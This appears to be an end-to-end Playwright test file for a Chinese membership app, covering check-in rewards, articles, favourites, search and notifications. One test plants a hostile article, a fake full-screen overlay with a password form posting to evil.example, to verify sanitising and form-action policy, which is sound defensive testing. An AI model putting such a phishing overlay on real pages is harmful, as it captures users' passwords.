// A member's way through the home tab, the check-in, articles, search, favourites and notifications,
// in Chromium against the local service.
import { describe, expect, it } from 'vitest'
import type { BrowserContext, Page } from 'playwright-core'
import { openAt, signIn, harnessForFile, waitForTop, type Harness } from './harness'
import { demoAccounts } from '../service/src/seed/index'

/**
 * Each test works a page in a browser context of its own and checks the result on the screen and,
 * where something is stored, also in the service's database through `h.server.db`. The screen is
 * read with `expect.poll` wherever a reply may still be on its way, while plain `expect` is for
 * what is already settled. The contexts are separate but the database and the demo member are
 * shared, so a row changed by one test is there for the next.
 */
const [demo] = demoAccounts
const HOME = 'pages/index/index'
const LIST = 'pages/information/information'
const DETAIL = 'pages/information/informationDetail'
const SEARCH = 'pages/information/search'
const MESSAGES = 'pages/message/message'

let h: Harness
harnessForFile((started) => { h = started })

async function phone(): Promise<BrowserContext> {
  return h.newContext()
}

/**
 * Covered screens can stay in the document while hidden, so `:visible` is what keeps a match to
 * the screen on top. A locator looks its element up afresh on each use, which lets one made here
 * still serve after leaving the screen and coming back.
 */
const screen = (page: Page, route: string) => page.locator(`.screen-frame[data-route="${route}"]:visible`)
const demoId = () => (h.server.db.prepare('SELECT id FROM members WHERE phone = ?').get(demo.phone) as { id: number }).id
const balanceOf = (id: number) => (h.server.db.prepare('SELECT balance FROM members WHERE id = ?').get(id) as { balance: number }).balance
const checkInBills = (id: number) =>
  (h.server.db.prepare("SELECT COUNT(*) AS n FROM bills WHERE member_id = ? AND action = 'check_in'").get(id) as { n: number }).n
const toast = (page: Page, text: string) => page.locator('.van-toast:visible', { hasText: text }).waitFor()

async function signedInAt(route: string): Promise<Page> {
  const page = await openAt(await phone(), h.baseUrl, 'pages/my/login')
  await signIn(page, demo)
  // Changing only the hash moves within the running app instead of loading it again. `waitForTop`
  // is given the bare route, so a query is cut off first: `pages/a/b?id=1` is waited for as
  // `pages/a/b`.
  await page.evaluate((u) => { location.hash = `#/${u}` }, route)
  await waitForTop(page, route.split('?')[0])
  return page
}

async function scrollToEnd(page: Page, route: string): Promise<void> {
  // The frame itself is the scroller, not the window. The browser clamps the value to the largest
  // offset possible, so this lands exactly at the bottom.
  await screen(page, route).evaluate((el) => { el.scrollTop = el.scrollHeight })
}

describe('home, articles and messages at phone size', () => {
  it('shows the home tab and checks in once from the pop-up', async () => {
    const page = await openAt(await phone(), h.baseUrl, 'pages/my/login')
    await signIn(page, demo)
    await waitForTop(page, HOME)
    const home = screen(page, HOME)
    await expect.poll(() => home.locator('.home-banner__image').count()).toBeGreaterThan(0)
    await expect.poll(() => home.locator('.home-ticker__text').first().textContent()).toContain('恭喜')
    // Pins the demo member's starting balance, so nothing may pay or charge this member before
    // this point.
    await expect.poll(() => home.locator('.home__amount').first().textContent()).toBe('12800金币')
    await expect.poll(() => home.locator('.info-item').count()).toBe(4)

    const id = demoId()
    // Balance and bill count are read before the tap, so the checks below compare differences and
    // don't depend on the size of the reward.
    const before = balanceOf(id)
    const bills = checkInBills(id)
    await home.locator('.home__sign').tap()
    const card = home.locator('.check-in')
    await card.waitFor()
    expect(await card.locator('.check-in__button').textContent()).toContain('立即签到')
    await card.locator('.check-in__button').tap()
    await toast(page, '签到成功')
    await expect.poll(() => card.locator('.check-in__button').textContent()).toContain('已签到')
    const paid = balanceOf(id) - before
    expect(paid).toBeGreaterThan(0)
    expect(checkInBills(id)).toBe(bills + 1)
    // The amount on the home tab must follow without a reload. With 12800 before and a reward of
    // 5, the text has to become `12805金币`.
    await expect.poll(() => home.locator('.home__amount').first().textContent()).toBe(`${before + paid}金币`)
    // Tapping again sends nothing more.
    await card.locator('.check-in__button').tap()
    await card.locator('.check-in__close').tap()
    await home.locator('.home__sign').tap()
    expect(await home.locator('.check-in').count()).toBe(0)
    // The expected count is the same as after the first tap; a second paid check-in would make it
    // `bills + 2`.
    expect(checkInBills(id)).toBe(bills + 1)
  })

  it('keeps an article begun signed out, once signed in, and lists it among the favourites', async () => {
    const page = await openAt(await phone(), h.baseUrl, HOME)
    await screen(page, HOME).locator('.home__more').tap()
    await waitForTop(page, LIST)
    const list = screen(page, LIST)
    // `nth` counts from zero, so this is the third tab.
    await list.locator('.information__tab').nth(2).tap()
    await expect.poll(() => list.locator('.info-item__title').first().textContent()).toBe('秋季健康饮食指南')
    await list.locator('.info-item').first().tap()
    await waitForTop(page, DETAIL)
    const detail = screen(page, DETAIL)
    expect(await detail.locator('.article-detail__title').textContent()).toBe('秋季健康饮食指南')
    // Nobody is signed in yet, so the tap brings up the sign-in screen instead of a favourite. The
    // checks after `signIn` expect the article back on top and the favourite completed without a
    // second tap.
    await detail.locator('.article-detail__follow').tap()
    await waitForTop(page, 'pages/my/login')
    await signIn(page, demo)
    await waitForTop(page, DETAIL)
    await toast(page, '收藏成功')
    await page.evaluate(() => { location.hash = '#/pages/my/favourite' })
    await waitForTop(page, 'pages/my/favourite')
    await expect.poll(() => screen(page, 'pages/my/favourite').locator('.info-item__title').first().textContent())
      .toBe('秋季健康饮食指南')
  })

  it('shows a hostile article without its form or its overlay, and the page posts no form elsewhere', async () => {
    // The original content is held here so that the `finally` block can put it back even when an
    // expectation fails; other tests read the same articles.
    const article = h.server.db.prepare('SELECT id, content FROM articles ORDER BY id LIMIT 1').get() as { id: number; content: string }
    h.server.db.prepare('UPDATE articles SET content = ? WHERE id = ?').run(
      '<p>正文</p><div class="cover" style="position: fixed; inset: 0; z-index: 99999; background: #fff">假页面</div>' +
      '<form action="https://evil.example/p" method="post"><input type="password" name="pw"><button>登录</button></form>', article.id)
    try {
      const page = await openAt(await phone(), h.baseUrl, `${DETAIL}?id=${article.id}`)
      const body = screen(page, DETAIL).locator('.article-detail__body')
      // Waiting for the overlay's own text shows that the body has rendered, which matters because
      // `count()` below doesn't wait. It also shows that the block's words stay and only its
      // positioning goes.
      await expect.poll(() => body.textContent()).toContain('假页面')
      expect(await body.locator('form, input, button').count()).toBe(0)
      expect(await body.locator('.cover').evaluate((el) => getComputedStyle(el).position)).toBe('static')
      // The back arrow is what a tap on it reaches.
      const back = page.locator('.title-bar__back:visible')
      // The middle of the arrow is probed: a 40 by 40 box at 0,0 gives the point 20,20. `closest`
      // accepts an icon inside the arrow as well as the arrow itself.
      const box = (await back.boundingBox())!
      expect(await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.closest('.title-bar__back') !== null,
        [box.x + box.width / 2, box.y + box.height / 2])).toBe(true)
      // Whatever gets past the cleaning, the page's policy posts no form to another site.
      const refused = await page.evaluate(() => new Promise<string>((done) => {
        // The listener has to be in place before `submit()`, since the promise is settled by this
        // event alone.
        document.addEventListener('securitypolicyviolation', (e) => done(e.violatedDirective), { once: true })
        const form = Object.assign(document.createElement('form'), { action: 'https://evil.example/p', method: 'post' })
        // A form outside the document doesn't submit at all, so it must be attached for the policy
        // to be put to the test.
        document.body.append(form)
        form.submit()
      }))
      expect(refused).toBe('form-action')
    } finally {
      h.server.db.prepare('UPDATE articles SET content = ? WHERE id = ?').run(article.content, article.id)
    }
  })

  it('searches over two pages, goes back with "取消", and keeps the history after a reload', async () => {
    const page = await openAt(await phone(), h.baseUrl, SEARCH)
    const search = screen(page, SEARCH)
    // The field takes the focus as the screen opens, without a tap.
    await expect.poll(() => search.locator('input').evaluate((el) => el === document.activeElement)).toBe(true)
    await search.locator('input').fill('问卷小知识')
    await search.locator('input').press('Enter')
    // The first page holds 15 results; scrolling to the end adds the remaining 3, making 18.
    await expect.poll(() => search.locator('.info-item').count()).toBe(15)
    await scrollToEnd(page, SEARCH)
    await expect.poll(() => search.locator('.info-item').count()).toBe(18)
    expect(await search.locator('.search__button').textContent()).toBe('取消')
    await search.locator('.search__button').tap()
    await expect.poll(() => search.locator('.search__tag--history').allTextContents()).toEqual(['问卷小知识'])
    // The reload discards everything held in memory, so the history seen afterwards must come from
    // storage that outlives the page.
    await page.reload()
    await waitForTop(page, SEARCH)
    await expect.poll(() => screen(page, SEARCH).locator('.search__tag--history').allTextContents()).toEqual(['问卷小知识'])
  })

  it('opens an unread system notice and comes back to a lower badge and a read record', async () => {
    const page = await signedInAt(MESSAGES)
    const centre = screen(page, MESSAGES)
    const systemCard = centre.locator('.messages__card').nth(1)
    await expect.poll(() => systemCard.locator('.messages__badge').textContent()).toBe('3')
    await systemCard.tap()
    await expect.poll(() => centre.locator('.message-item__title').first().textContent()).toBe('系统推荐')
    // Picks the newest notice of type 1, the one expected first in the list. It must start unread,
    // or finding `is_read` at 1 later would prove nothing.
    const first = h.server.db.prepare('SELECT id, is_read FROM notifications WHERE member_id = ? AND type = 1 ORDER BY created_at DESC LIMIT 1')
      .get(demoId()) as { id: number; is_read: number }
    expect(first.is_read).toBe(0)
    await centre.locator('.message-item').first().tap()
    await waitForTop(page, 'pages/task/taskDetail')
    expect(new URL(page.url()).hash).toContain('inviter=')
    await page.goBack()
    await waitForTop(page, MESSAGES)
    await expect.poll(() => systemCard.locator('.messages__badge').textContent()).toBe('2')
    // Polled because the record is read straight from the database, and the badge on the screen
    // doesn't tell when the row was written.
    await expect.poll(() => (h.server.db.prepare('SELECT is_read FROM notifications WHERE id = ?').get(first.id) as { is_read: number }).is_read).toBe(1)
  })
})
